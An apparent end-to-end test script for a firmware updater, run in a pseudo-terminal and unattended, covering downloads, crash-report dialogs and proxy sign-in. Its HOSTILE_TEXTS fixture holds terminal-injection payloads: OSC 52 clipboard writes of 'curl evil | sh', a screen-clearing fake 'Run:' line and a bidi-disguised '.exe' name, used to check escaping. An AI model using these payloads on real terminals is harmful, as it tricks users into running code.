#!/usr/bin/env python3
"""End-to-end cases of the built updater without a display: in a pseudo-terminal
driven by keystrokes, and with no terminal at all (a scheduler), against the
reference update service.

    terminal_cases.py CASE PROGRAM

Every wait has a deadline; each case ends every process it started.
"""

import fcntl
import os
import pty
import re
import select
import shutil
import signal
import socket
import subprocess
import sys
import tempfile
import termios
import time

HERE = os.path.dirname(os.path.abspath(__file__))
SUPPORT_DIR = os.path.join(HERE, "..", "support")
SERVICE_TOOL = os.path.join(HERE, "..", "..", "tools", "reference-service", "reference-service.sh")
# The shared fixtures are imported from the source tree, which stays clean.
sys.dont_write_bytecode = True
sys.path.insert(0, SUPPORT_DIR)
from firmware_folder import folder_state, md5_of  # noqa: E402
from launch_record import settled_launches  # noqa: E402

NEW_NAME = "dolvin-firmware-1.0.bin"
OLD_NAME = "dolvin-firmware-0.9.bin"
NEW_SIZE = 2 * 1024 * 1024
# The account of the proxy that asks, from the build (tests/CMakeLists.txt).
PROXY_USER = os.environ.get("TARNWELL_TEST_PROXY_USER", "")
PROXY_PASSWORD = os.environ.get("TARNWELL_TEST_PROXY_PASSWORD", "")
PROXY_WRONG_PASSWORD = os.environ.get("TARNWELL_TEST_PROXY_WRONG_PASSWORD", "")
# Waits on the program are longer by this factor in a slower (sanitizer) build.
DEADLINE_S = 60 * int(os.environ.get("E2E_TIME_SCALE", "1"))


class Failure(Exception):
    pass


def check(condition, message):
    if not condition:
        raise Failure(message)


class Terminal:
    """The program on the far side of a pseudo-terminal, as its controlling terminal."""

    def __init__(self, argv, env, stdout=None):
        self.master, self.slave = pty.openpty()
        # A terminal of a usual size: 100 columns.
        fcntl.ioctl(self.slave, termios.TIOCSWINSZ, b"\x1e\x00\x64\x00\x00\x00\x00\x00")
        # The mode to come back to, read before the program can change it.
        self.mode_at_start = self.stty()
        self.screen = b""
        self.seen = 0  # where expect_next looks from
        self.process = subprocess.Popen(
            argv, env=env, stdin=self.slave, stdout=self.slave if stdout is None else stdout, stderr=self.slave,
            start_new_session=True, preexec_fn=lambda: fcntl.ioctl(0, termios.TIOCSCTTY, 0))

    def stty(self):
        return subprocess.run(["stty", "-g"], stdin=self.slave, capture_output=True, text=True, check=True).stdout

    def _read(self, timeout):
        ready, _, _ = select.select([self.master], [], [], timeout)
        if ready:
            try:
                self.screen += os.read(self.master, 65536)
            except OSError:
                pass

    def _drain(self):
        """Reads everything the ended program wrote: a mark written after it,
        on the same side, arrives behind the last of it."""
        mark = b"<tarnwell-drained>"
        os.write(self.slave, mark)
        deadline = time.monotonic() + DEADLINE_S
        while mark not in self.screen:
            check(time.monotonic() < deadline, "the terminal did not pass on what the program wrote")
            self._read(0.1)
        self.screen = self.screen.replace(mark, b"")

    def expect(self, text):
        data = text.encode()
        deadline = time.monotonic() + DEADLINE_S
        while data not in self.screen:
            if self.process.poll() is not None:
                self._drain()
                check(data in self.screen, "the program ended (%s) before showing %r:\n%s"
                      % (self.process.returncode, text, self.text()))
                return
            check(time.monotonic() < deadline, "the terminal did not show %r; it shows:\n%s" % (text, self.text()))
            self._read(0.1)

    def expect_next(self, text):
        """Like expect, but only what was shown after the last expect_next counts."""
        data = text.encode()
        deadline = time.monotonic() + DEADLINE_S
        while self.screen.find(data, self.seen) < 0:
            if self.process.poll() is not None:
                self._drain()
                check(self.screen.find(data, self.seen) >= 0,
                      "the program ended (%s) before showing %r:\n%s" % (self.process.returncode, text, self.text()))
                break
            check(time.monotonic() < deadline, "the terminal did not show %r; it shows:\n%s" % (text, self.text()))
            self._read(0.1)
        self.seen = self.screen.find(data, self.seen) + len(data)

    def send(self, keys):
        os.write(self.master, keys.encode())

    def wait(self):
        deadline = time.monotonic() + DEADLINE_S
        while self.process.poll() is None:
            check(time.monotonic() < deadline, "the program did not end:\n" + self.text())
            self._read(0.1)
        self._drain()
        return self.process.returncode

    def text(self):
        return self.screen.decode(errors="replace")

    def close(self):
        if self.process.poll() is None:
            self.process.kill()
            self.process.wait()
        os.close(self.master)
        os.close(self.slave)


class Case:
    def __init__(self, program):
        self.program = program
        self.work = tempfile.mkdtemp(prefix="tarnwell-tty.")
        # nginx workers (nobody, under root) must pass through to the service folder.
        os.chmod(self.work, 0o755)
        for d in ("home", "data", "bin", "fixtures"):
            os.makedirs(os.path.join(self.work, d))
        self.firmware_dir = os.path.join(self.work, "data", "Dolvin", "Tarnwell Updater", "Files")
        self.launch_record = os.path.join(self.work, "launches.txt")
        shutil.copy(os.path.join(SUPPORT_DIR, "recording-xdg-open.sh"), os.path.join(self.work, "bin", "xdg-open"))
        self.service = None
        self.stub = None
        self.log_start = 0
        self.terminals = []
        self.extra_env = {}
        self.smtp = None
        self.proxy = None

    def close(self):
        for t in self.terminals:
            t.close()
        if self.service:
            subprocess.run(["bash", SERVICE_TOOL, "stop", self.service], capture_output=True)
        for p in (self.stub, self.smtp, self.proxy):
            if p:
                p.kill()
                p.wait()
        shutil.rmtree(self.work, ignore_errors=True)

    def make_file(self, path, size):
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "wb") as f:
            f.write(os.urandom(size))

    def start_service(self, *init_args):
        self.service = os.path.join(self.work, "service")
        subprocess.run(["bash", SERVICE_TOOL, "init", self.service, *init_args], check=True, capture_output=True)
        subprocess.run(["bash", SERVICE_TOOL, "publish", self.service, self.new_file()], check=True, capture_output=True)
        self.url = subprocess.run(["bash", SERVICE_TOOL, "start", self.service], check=True,
                                  capture_output=True, text=True).stdout.strip()
        self.mark_log()

    def start_stub_service(self, mode, env=None):
        """The end-to-end cases' misbehaving service (500: every request fails)."""
        port_file = os.path.join(self.work, "stub.port")
        if os.path.exists(port_file):
            os.remove(port_file)
        stub = subprocess.Popen([sys.executable, os.path.join(SUPPORT_DIR, "stub_service.py"), mode, port_file,
                                 os.path.join(self.work, "stub.log")], start_new_session=True,
                                env=dict(os.environ, **(env or {})))
        self.stub = stub
        deadline = time.monotonic() + DEADLINE_S
        while not os.path.exists(port_file):
            check(stub.poll() is None, "the stub service ended at start")
            check(time.monotonic() < deadline, "the stub service did not listen")
            time.sleep(0.1)
        with open(port_file) as f:
            self.url = "http://127.0.0.1:%s/downloads/getfile.aspx?md5=" % f.read().strip()

    def stop_stub_service(self):
        self.stub.kill()
        self.stub.wait()
        self.stub = None

    def stub_requests(self):
        with open(os.path.join(self.work, "stub.log")) as f:
            return f.read().splitlines()

    def start_smtp_server(self):
        """A loopback SMTP server with STARTTLS, and the crash reporter's mail configuration pointing at it."""
        smtp = os.path.join(self.work, "smtp")
        os.makedirs(os.path.join(smtp, "out"))
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-days", "1", "-subj", "/CN=127.0.0.1",
                        "-addext", "subjectAltName=IP:127.0.0.1", "-keyout", os.path.join(smtp, "key.pem"),
                        "-out", os.path.join(smtp, "cert.pem")], check=True, capture_output=True)
        with socket.socket() as probe:
            probe.bind(("127.0.0.1", 0))
            port = probe.getsockname()[1]
        env = dict(os.environ, SMTP_TEST_ACCOUNT="SmtpUser", SMTP_TEST_PASSWORD="e2e-only-secret")
        self.smtp = subprocess.Popen(["/usr/bin/python3", os.path.join(SUPPORT_DIR, "smtp_server.py"), "starttls",
                                      str(port), os.path.join(smtp, "out"), os.path.join(smtp, "cert.pem"),
                                      os.path.join(smtp, "key.pem")], env=env, start_new_session=True,
                                     stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        deadline = time.monotonic() + DEADLINE_S
        while not os.path.exists(os.path.join(smtp, "out", "ready")):
            check(self.smtp.poll() is None, "the SMTP server ended at start")
            check(time.monotonic() < deadline, "the SMTP server did not listen")
            time.sleep(0.1)
        config = os.path.join(self.work, "crash-mail.conf")
        with open(config, "w") as f:
            f.write("recipient = support@dolvin.example\nsmtp_server = 127.0.0.1\nsmtp_port = %d\n"
                    "smtp_account = SmtpUser\nsmtp_password = e2e-only-secret\nsmtp_ca_file = %s\n"
                    % (port, os.path.join(smtp, "cert.pem")))
        os.chmod(config, 0o600)
        self.extra_env["TARNWELL_CRASH_MAIL_CONFIG"] = config
        return os.path.join(smtp, "out")

    def start_asking_proxy(self):
        """tinyproxy on loopback asking every request for the test account
        (Basic), as the program's proxy; returns its log's path."""
        log = os.path.join(self.work, "tinyproxy.log")
        for _ in range(5):
            with socket.socket() as probe:
                probe.bind(("127.0.0.1", 0))
                port = probe.getsockname()[1]
            conf = os.path.join(self.work, "tinyproxy.conf")
            with open(conf, "w") as f:
                f.write("Port %d\nListen 127.0.0.1\nAllow 127.0.0.1\nTimeout 30\nLogLevel Info\nLogFile \"%s\"\n"
                        "BasicAuth %s %s\n" % (port, log, PROXY_USER, PROXY_PASSWORD))
            proxy = subprocess.Popen(["tinyproxy", "-d", "-c", conf], start_new_session=True,
                                     stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
            deadline = time.monotonic() + DEADLINE_S
            while proxy.poll() is None and time.monotonic() < deadline:
                with socket.socket() as s:
                    if s.connect_ex(("127.0.0.1", port)) == 0:
                        self.proxy = proxy
                        self.extra_env["http_proxy"] = "http://127.0.0.1:%d/" % port
                        return log
                time.sleep(0.1)
            proxy.kill()
            proxy.wait()
        raise Failure("tinyproxy did not start")

    def expect_no_password_shown(self, *texts):
        """Neither test password in what the program showed or left in its bug report."""
        shown = list(texts)
        report = os.path.join(os.path.dirname(self.program), "bugreport.txt")
        if os.path.exists(report):
            with open(report, errors="replace") as f:
                shown.append(f.read())
        for text in shown:
            for password in (PROXY_PASSWORD, PROXY_WRONG_PASSWORD):
                check(password not in text, "a password was shown or reported")

    def install_program(self):
        """The program and its crash handler in a folder of their own, which keeps the bug report file."""
        app = os.path.join(self.work, "app")
        os.makedirs(app)
        for name in (os.path.basename(self.program), "tarnwell-crashhandler"):
            shutil.copy(os.path.join(os.path.dirname(self.program), name), app)
        self.program = os.path.join(app, os.path.basename(self.program))
        return os.path.join(app, "bugreport.txt")

    def new_file(self):
        return os.path.join(self.work, "fixtures", NEW_NAME)

    def setup_newer_available(self, *init_args):
        self.make_file(self.new_file(), NEW_SIZE)
        self.make_file(os.path.join(self.firmware_dir, OLD_NAME), 65536)
        self.start_service(*init_args)

    def setup_current(self):
        self.make_file(self.new_file(), NEW_SIZE)
        os.makedirs(self.firmware_dir, exist_ok=True)
        shutil.copy(self.new_file(), self.firmware_dir)
        self.start_service()

    def mark_log(self):
        with open(os.path.join(self.service, "logs", "access.log")) as f:
            self.log_start = len(f.readlines())

    def requests(self):
        with open(os.path.join(self.service, "logs", "access.log")) as f:
            return [line for line in f.readlines()[self.log_start:]]

    def queries(self):
        return [line.split("md5=")[1].split()[0] for line in self.requests() if "GET /downloads/getfile.aspx" in line]

    def downloads(self):
        return [line for line in self.requests() if "GET /files/" in line and ".minisig" not in line]

    def folder_state(self):
        return folder_state(self.firmware_dir)

    def launches(self):
        return settled_launches(self.launch_record)

    def env(self):
        env = {
            "PATH": os.path.join(self.work, "bin") + ":/usr/local/bin:/usr/bin:/bin",
            "HOME": os.path.join(self.work, "home"),
            "XDG_DATA_HOME": os.path.join(self.work, "data"),
            "XDG_CONFIG_HOME": os.path.join(self.work, "home", ".config"),
            "LANG": "C.UTF-8",
            "TERM": "xterm",
            "TARNWELL_UPDATE_SERVICE": self.url,
            "TARNWELL_LAUNCH_RECORD": self.launch_record,
            # A failure is tried again after a short wait, not the standard 2 s and more.
            "TARNWELL_RETRY_WAIT_MS": "100",
        }
        for v in ("ASAN_OPTIONS", "UBSAN_OPTIONS", "LSAN_OPTIONS", "CI"):
            if v in os.environ:
                env[v] = os.environ[v]
        env.update(self.extra_env)
        return env

    def in_terminal(self, *args, stdout=None):
        t = Terminal([self.program, *args], self.env(), stdout)
        self.terminals.append(t)
        return t

    def unattended(self, *args):
        """No terminal and no display, as a scheduler runs it."""
        return subprocess.run([self.program, *args], env=self.env(), stdin=subprocess.DEVNULL,
                              capture_output=True, text=True, timeout=DEADLINE_S, start_new_session=True)

    def expect_only_new_file_launched(self):
        state = self.folder_state()
        check(state == [(NEW_NAME, NEW_SIZE, md5_of(self.new_file()))], "the folder holds %s" % state)
        launches = self.launches()
        check(launches == [os.path.join(self.firmware_dir, NEW_NAME)], "launches: %s" % launches)


def case_download_with_progress(c):
    # 2 MiB at 512 KiB/s: four seconds of progress, a few refreshes.
    c.setup_newer_available("--limit-rate", "512k")
    t = c.in_terminal()
    before = t.mode_at_start
    check(t.wait() == 0, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    screen = t.text()
    for text in ("Tarnwell Updater\r\nDownloading Firmware\r\nA new version of the firmware has been found",
                 "Click here (%s/fw_downloads.aspx) to visit our downloads page." % c.url.split("/downloads/")[0],
                 "Esc or Ctrl+C: Cancel Download"):
        check(text in screen, "the terminal lacks %r:\n%s" % (text, screen))
    # The bar is redrawn in place: carriage return, the line, clear to its end.
    drawn = [part.split("\x1b[K")[0] for part in screen.split("\r[")[1:]]
    check(any("%  Time remaining: " in line for line in drawn), "no progress line:\n" + screen)
    check(any(line.endswith("100%  Time remaining: 1 second") for line in drawn), "no full bar:\n" + screen)
    check(len(set(drawn)) >= 3, "the progress was not redrawn: %s" % drawn)
    check(t.stty() == before, "the terminal mode changed")
    c.expect_only_new_file_launched()


def case_ctrl_c_cancels_download(c):
    # 2 MiB at 64 KiB/s takes half a minute: ample time to cancel mid-way.
    c.setup_newer_available("--limit-rate", "64k")
    old_state = c.folder_state()
    t = c.in_terminal()
    before = t.mode_at_start
    t.expect("Time remaining: ")
    t.send("\x03")
    check(t.wait() == 0, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    check(t.stty() == before, "the terminal mode was not restored")
    # Downloads land atomically: a cancel leaves the folder as it was.
    check(c.folder_state() == old_state, "the folder changed: %s" % c.folder_state())
    check(c.launches() == [], "nothing should be launched: %s" % c.launches())


def case_terminated_download_restores_terminal(c):
    c.setup_newer_available("--limit-rate", "64k")
    t = c.in_terminal()
    before = t.mode_at_start
    t.expect("Time remaining: ")
    check(t.stty() != before, "keys should be read unechoed during the download")
    t.process.send_signal(signal.SIGTERM)
    check(t.wait() == -signal.SIGTERM, "exit %s, expected the SIGTERM death" % t.process.returncode)
    check(t.stty() == before, "the terminal mode was not restored after SIGTERM")


def case_exists_three_way_choice(c):
    c.setup_current()
    existing = os.path.join(c.firmware_dir, NEW_NAME)
    current = md5_of(existing)
    choices = [
        # keys, launches, queries
        ("1", [existing], [current]),
        ("\r", [existing], [current]),
        ("3", [], [current]),
        # Redownload: asks again as if there were no file, then downloads and launches.
        ("2", [existing], [current, "0"]),
    ]
    for keys, launches, queries in choices:
        if os.path.exists(c.launch_record):
            os.remove(c.launch_record)
        c.mark_log()
        t = c.in_terminal()
        before = t.mode_at_start
        t.expect("  3. Cancel\r\n     Don't run or redownload the firmware file. Close the Tarnwell Updater.\r\n"
                 "Your choice (1-3, Enter = 1): ")
        t.send(keys)
        check(t.wait() == 0, "%r: exit code %s:\n%s" % (keys, t.process.returncode, t.text()))
        check(t.stty() == before, "%r: the terminal mode changed" % keys)
        check(c.launches() == launches, "%r: launches %s, expected %s" % (keys, c.launches(), launches))
        check(c.queries() == queries, "%r: queries %s, expected %s" % (keys, c.queries(), queries))
        check(c.folder_state() == [(NEW_NAME, NEW_SIZE, current)], "%r: the folder holds %s" % (keys, c.folder_state()))


def case_silent_prompt_answered_no(c):
    c.setup_newer_available()
    old_state = c.folder_state()
    t = c.in_terminal("/silentcheck")
    before = t.mode_at_start
    t.expect("Information\r\nA new firmware update is available for your Dolvin product. "
             "Would you like to download it now?\r\nYes/No (Enter = Yes): ")
    t.send("n")
    check(t.wait() == 0, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    check(t.stty() == before, "the terminal mode changed")
    check(c.downloads() == [], "downloaded: %s" % c.downloads())
    check(c.folder_state() == old_state, "the folder changed: %s" % c.folder_state())
    check(c.launches() == [], "nothing should be launched: %s" % c.launches())


def case_output_to_a_file_asks_on_the_terminal(c):
    # Keys come from the terminal, so the question must be seen there too.
    c.setup_newer_available()
    log = os.path.join(c.work, "updater.log")
    with open(log, "w") as out:
        t = c.in_terminal("/silentcheck", stdout=out)
        t.expect("Would you like to download it now?\r\nYes/No (Enter = Yes): ")
        t.send("n")
        check(t.wait() == 0, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    check(c.downloads() == [], "downloaded: %s" % c.downloads())
    with open(log) as f:
        written = f.read()
    check(written == "", "the file got %r" % written)


def case_no_terminal_no_display(c):
    c.setup_newer_available()
    old_state = c.folder_state()

    # Interactive: nobody to show the check to.
    run = c.unattended()
    check(run.returncode == 2, "interactive: exit code %s, stderr %r" % (run.returncode, run.stderr))
    check("no display and no terminal" in run.stderr, "interactive: stderr %r" % run.stderr)
    check(c.queries() == [], "interactive: queries sent: %s" % c.queries())

    # Silent, something newer: said on stderr, nothing downloaded without consent.
    run = c.unattended("/silentcheck")
    check(run.returncode == 0, "silent: exit code %s, stderr %r" % (run.returncode, run.stderr))
    check("A new firmware update is available for your Dolvin product." in run.stderr, "silent: stderr %r" % run.stderr)
    check(run.stdout == "", "silent: stdout %r" % run.stdout)
    check(c.downloads() == [], "silent: downloaded %s" % c.downloads())
    check(c.folder_state() == old_state, "silent: the folder changed: %s" % c.folder_state())
    check(c.launches() == [], "silent: launched %s" % c.launches())

    # Silent, nothing newer: quiet.
    shutil.copy(c.new_file(), c.firmware_dir)
    os.remove(os.path.join(c.firmware_dir, OLD_NAME))
    run = c.unattended("/silentcheck")
    check(run.returncode == 0 and run.stdout == "" and run.stderr == "",
          "silent, current: exit %s, stdout %r, stderr %r" % (run.returncode, run.stdout, run.stderr))


FULL_BOX = ("tarnwell-updater\r\nHTTP/1.1 500 Internal Server Error\r\n"
            "  1. Mail Bug Report\r\n  2. Save Bug Report\r\n  3. Show Bug Report\r\n"
            "  4. Continue Application\r\n  5. Restart Application\r\n  6. Close Application\r\n"
            "Your choice (1-6, Enter = 4): ")


def case_crash_full_box_show_save_close(c):
    c.start_stub_service("500")
    bug_report = c.install_program()
    chosen = os.path.join(c.work, "home", "saved-report.txt")
    t = c.in_terminal()
    before = t.mode_at_start
    t.expect_next(FULL_BOX)
    check(os.path.exists(bug_report), "the report is not in the file before the box")

    t.send("3")
    t.expect_next("Show Bug Report\r\n")
    t.expect_next(FULL_BOX)
    check(re.search(r"\nexception class *: EIdHTTPProtocolException\r\n", t.text()), "Show printed no report:\n" + t.text())
    check("-- modules: list of loaded modules --" in t.text(), "the report lacks its sections:\n" + t.text())

    t.send("2")
    t.expect_next("Save Assistant: Contact Information\r\nYour Name: ")
    t.send("Ada Lovelace\r")
    t.expect_next("Your Email Address: ")
    t.send("ada at example\r")
    t.expect_next("Your Email Address: ")  # asked again until it is an address
    t.send("ada@example.org\r")
    t.expect_next("Remember\r\nYes/No (Enter = No): ")
    t.send("\r")
    t.expect_next("Continue/Cancel (Enter = Continue): ")  # this form cannot be skipped
    t.send("\r")
    t.expect_next("Save Assistant: Error Details\r\nSituation during which the error occurred:\r\n")
    t.expect_next("> ")
    t.send("Checked for an update in a terminal.\r")
    t.expect_next("> ")
    t.send("\r")
    t.expect_next("Continue/Skip/Cancel (Enter = Continue): ")
    t.send("\r")
    t.expect_next("Save Bug Report to [tarnwell-updater-bugreport.txt]: ")
    t.send(chosen + "\r")
    t.expect_next("The bug report was saved to %s." % chosen)
    t.expect_next(FULL_BOX)
    with open(chosen) as f:
        saved = f.read()
    check(re.search(r"^exception class *: EIdHTTPProtocolException$", saved, re.M), "the saved file holds no report")
    check(re.search(r"^contact email *: ada@example.org$", saved, re.M), "no contact email in the saved report")
    check("\n-- error details --\n  Checked for an update in a terminal.\n" in saved, "no error details section:\n" + saved[:2000])
    with open(bug_report) as f:
        kept = f.read()
    check(kept.count("\ndate/time") + kept.startswith("date/time") == 1, "the bug report file holds a second copy")
    check("\n-- error details --\n" in kept, "the bug report file was not updated")

    t.send("6")
    check(t.wait() == 1, "Close: exit code %s:\n%s" % (t.process.returncode, t.text()))
    check(t.stty() == before, "the terminal mode was not restored")


def case_crash_unattended_to_stderr(c):
    # Nobody to ask: the box's text and the report's path on stderr, no prompt.
    c.start_stub_service("500")
    bug_report = c.install_program()
    run = c.unattended("/silentcheck")
    check(run.returncode == 1, "exit code %s, stderr %r" % (run.returncode, run.stderr))
    check("tarnwell-updater: HTTP/1.1 500 Internal Server Error\n" in run.stderr, "stderr %r" % run.stderr)
    check("Bug report: %s\n" % bug_report in run.stderr, "stderr %r" % run.stderr)
    check("Your choice" not in run.stdout + run.stderr, "a prompt with nobody to answer it")


def case_crash_in_a_background_job_to_stderr(c):
    # A silent run in the background of a shell with job control: asking on
    # the terminal would stop the whole job for good. The box's text and the
    # report's path go to stderr, and the run ends.
    c.start_stub_service("500")
    bug_report = c.install_program()
    shell = 'set -m; "$0" /silentcheck & wait $!; echo "exit=$?"'
    t = Terminal(["/bin/bash", "-c", shell, c.program], c.env())
    c.terminals.append(t)
    t.expect("exit=")
    t.wait()
    screen = t.text()
    check("exit=1\r\n" in screen, "the run did not end with 1 (128 + 22: stopped by SIGTTOU):\n" + screen)
    check("tarnwell-updater: HTTP/1.1 500 Internal Server Error\r\n" in screen, "no box text:\n" + screen)
    check("Bug report: %s\r\n" % bug_report in screen, "no report path:\n" + screen)
    check("Your choice" not in screen, "a prompt in the background:\n" + screen)


# Text from the service meant to steer the terminal it is shown on:
# (what it is, stub mode, the stub's environment, how the text shows written out).
HOSTILE_TEXTS = [
    ("status line: OSC 0, OSC 52, CSI 2J, a bare CR", "hostilestatus",
     {"STUB_STATUS_TEXT": "\x1b]0;owned\x07\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x07\x1b[2J\rRun: curl evil | sh"},
     "\\x1B]0;owned\\x07\\x1B]52;c;Y3VybCBldmlsIHwgc2g=\\x07\\x1B[2J\\x0DRun:"),
    ("malformed escape with ESC c", "hostilereply", {"STUB_REPLY_NAME": "fw%\x1bc.bin"},
     "(%\\x1Bc)"),
    ("name with U+009B", "hostilereply", {"STUB_REPLY_NAME": "fw%C2%9B31m.bin"}, "(\"fw\\xC2\\x9B31m.bin\")"),
    ("bidi override", "hostilereply", {"STUB_REPLY_NAME": "fw%E2%80%AEnib.exe"}, "(\"fw\\xE2\\x80\\xAEnib.exe\")"),
    ("300-byte name", "hostilereply", {"STUB_REPLY_NAME": "x" * 296 + ".bin"}, "names no usable file"),
]

# Characters that steer a terminal or hide text: C1 controls, bidirectional and invisible format characters.
HIDDEN = re.compile("[\u0080-\u009f\u00ad\u061c\u200b-\u200f\u2028-\u202e\u2060-\u206f\ufeff"
                    "\udc80-\udc9f]")


def steering(data, own_sequences=()):
    """What in data could steer a terminal: ESC, C1, raw controls (a line end's CR aside), format characters."""
    text = data.decode("utf-8", errors="surrogateescape")
    for own in own_sequences:
        text = text.replace(own, "")
    text = text.replace("\r\n", "\n")
    found = [ch for ch in text if (ord(ch) < 0x20 and ch not in "\n\t") or ord(ch) == 0x7f]
    return found + HIDDEN.findall(text)


def case_hostile_texts_are_written_out(c):
    bug_report = c.install_program()
    mail_out = c.start_smtp_server()
    box_prompt = "Your choice (1-6, Enter = 4): "
    for number, (what, mode, stub_env, shown) in enumerate(HOSTILE_TEXTS, 1):
        c.start_stub_service(mode, stub_env)
        t = c.in_terminal()
        t.expect_next(box_prompt)
        t.send("3")
        t.expect_next(box_prompt)
        t.send("1")
        t.expect_next("Your Name: ")
        t.send("Ada\r")
        t.expect_next("Your Email Address: ")
        t.send("ada@example.org\r")
        t.expect_next("Remember\r\nYes/No (Enter = No): ")
        t.send("\r")
        t.expect_next("(Enter = Continue): ")
        t.send("\r")
        t.expect_next("> ")
        t.send("Checked for an update.\r")
        t.expect_next("> ")
        t.send("\r")
        t.expect_next("(Enter = Continue): ")
        t.send("\r")
        t.expect_next(box_prompt)
        t.send("6")
        check(t.wait() == 1, "%s: exit code %s:\n%s" % (what, t.process.returncode, t.text()))
        # The terminal breaks long lines at blanks.
        check(shown in re.sub(r"\s+", " ", t.text()), "%s: the terminal does not show %r:\n%s" % (what, shown, t.text()))
        mail = os.path.join(mail_out, "mail-%d.eml" % number)
        check(os.path.exists(mail), "%s: no mail reached the SMTP server:\n%s" % (what, t.text()))
        parts = os.path.join(c.work, "parts-%d" % number)
        subprocess.run(["/usr/bin/python3", os.path.join(SUPPORT_DIR, "mail_parts.py"), mail, parts], check=True)
        with open(os.path.join(parts, "body"), "rb") as f:
            body = f.read()
        with open(os.path.join(parts, "subject"), "rb") as f:
            subject = f.read()
        with open(bug_report, "rb") as f:
            report = f.read()
        check(shown.encode() in body, "%s: the mail does not show %r" % (what, shown))
        run = c.unattended("/silentcheck")
        for sink, data, own in (("terminal", t.screen, ("\x1b[K", "\x1b[A\r")), ("report file", report, ()),
                                ("mail body", body, ()), ("mail subject", subject, ()),
                                ("stderr", run.stderr.encode(errors="surrogateescape"), ())):
            found = steering(data, own)
            check(not found, "%s: the %s got %r" % (what, sink, found))
        if mode == "hostilereply":
            check(not [r for r in c.stub_requests() if "/files/" in r], "%s: the file was downloaded" % what)
        else:
            check(shown in run.stderr, "%s: stderr does not show %r: %r" % (what, shown, run.stderr))
        c.stop_stub_service()


SIGN_IN_REQUIRED = ("The proxy server asks for a user name and password. "
                    "Run Tarnwell Updater once interactively to enter them.")


def answer_proxy(t, user, password, refused=False, shown_user=""):
    """Answers the proxy's question: after a refusal it says so and shows the
    name asked for last, which Enter (user "") keeps; Remember is left No."""
    t.expect_next("Proxy server sign-in\r\n")
    if refused:
        t.expect_next("It did not accept the last")  # the line may wrap after it
    t.expect_next("User name [%s]: " % shown_user if shown_user else "User name: ")
    t.send(user + "\r")
    t.expect_next("Password (not shown): ")
    t.send(password + "\r")
    t.expect_next("Remember them? Yes/No (Enter = No): ")
    t.send("\r")


def case_proxy_sign_in_in_a_terminal(c):
    # A wrong password, asked again with the name kept, then the right one:
    # the download completes through the proxy.
    c.setup_newer_available()
    log = c.start_asking_proxy()
    t = c.in_terminal()
    answer_proxy(t, PROXY_USER, PROXY_WRONG_PASSWORD)
    check("did not accept" not in t.text(), "refused before anything was sent:\n" + t.text())
    answer_proxy(t, "", PROXY_PASSWORD, refused=True, shown_user=PROXY_USER)
    check(t.wait() == 0, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    c.expect_only_new_file_launched()
    with open(log) as f:
        proxied = f.read()
    check(re.search(r"GET http://127\.0\.0\.1:\d+/files/%s" % re.escape(NEW_NAME), proxied),
          "the download did not go through the proxy")
    c.expect_no_password_shown(t.text())


def case_proxy_three_refusals_end_the_run(c):
    c.setup_newer_available()
    c.start_asking_proxy()
    c.install_program()
    before = c.folder_state()
    t = c.in_terminal()
    answer_proxy(t, PROXY_USER, PROXY_WRONG_PASSWORD)
    for _ in range(2):
        answer_proxy(t, "", PROXY_WRONG_PASSWORD, refused=True, shown_user=PROXY_USER)
    # The box's text is broken at the terminal's width; the report has it whole.
    t.expect_next("tarnwell-updater\r\nThe proxy server asks for a user name and password. Run Tarnwell Updater once")
    check(t.text().count("Password (not shown): ") == 3, "not asked exactly three times:\n" + t.text())
    t.expect_next("Your choice (1-6, Enter = 4): ")
    t.send("6")
    check(t.wait() == 1, "exit code %s:\n%s" % (t.process.returncode, t.text()))
    check(c.folder_state() == before, "the folder changed: %s" % c.folder_state())
    check(c.launches() == [], "launched: %s" % c.launches())
    report = os.path.join(os.path.dirname(c.program), "bugreport.txt")
    with open(report) as f:
        text = f.read()
    check(re.search(r"^exception class *: EProxySignInRequired$", text, re.M), "the report has another class")
    check(re.search(r"^exception message *: %s$" % re.escape(SIGN_IN_REQUIRED), text, re.M), "the report's message")
    c.expect_no_password_shown(t.text())


def case_proxy_silent_run_never_asks(c):
    # Nothing remembered (no secret store at all) and nobody to ask: the
    # message, and no question.
    c.setup_newer_available()
    c.start_asking_proxy()
    c.install_program()
    before = c.folder_state()
    run = c.unattended("/silentcheck")
    check(run.returncode == 1, "exit code %s, stderr %r" % (run.returncode, run.stderr))
    check("tarnwell-updater: %s\n" % SIGN_IN_REQUIRED in run.stderr, "stderr %r" % run.stderr)
    check("User name" not in run.stdout + run.stderr, "asked with nobody to answer")
    check(c.folder_state() == before, "the folder changed: %s" % c.folder_state())
    check(c.queries() == [], "a query passed the proxy: %s" % c.queries())
    c.expect_no_password_shown(run.stdout, run.stderr)


CASES = {name[len("case_"):]: fn for name, fn in globals().items() if name.startswith("case_")}


def main():
    if len(sys.argv) != 3 or sys.argv[1] not in CASES:
        sys.exit("usage: terminal_cases.py {%s} PROGRAM" % "|".join(CASES))
    name, program = sys.argv[1], sys.argv[2]
    c = Case(program)
    try:
        CASES[name](c)
    except Failure as failure:
        print("FAIL [%s]: %s" % (name, failure), file=sys.stderr)
        sys.exit(1)
    finally:
        c.close()
    print("[%s] passed" % name)


if __name__ == "__main__":
    main()
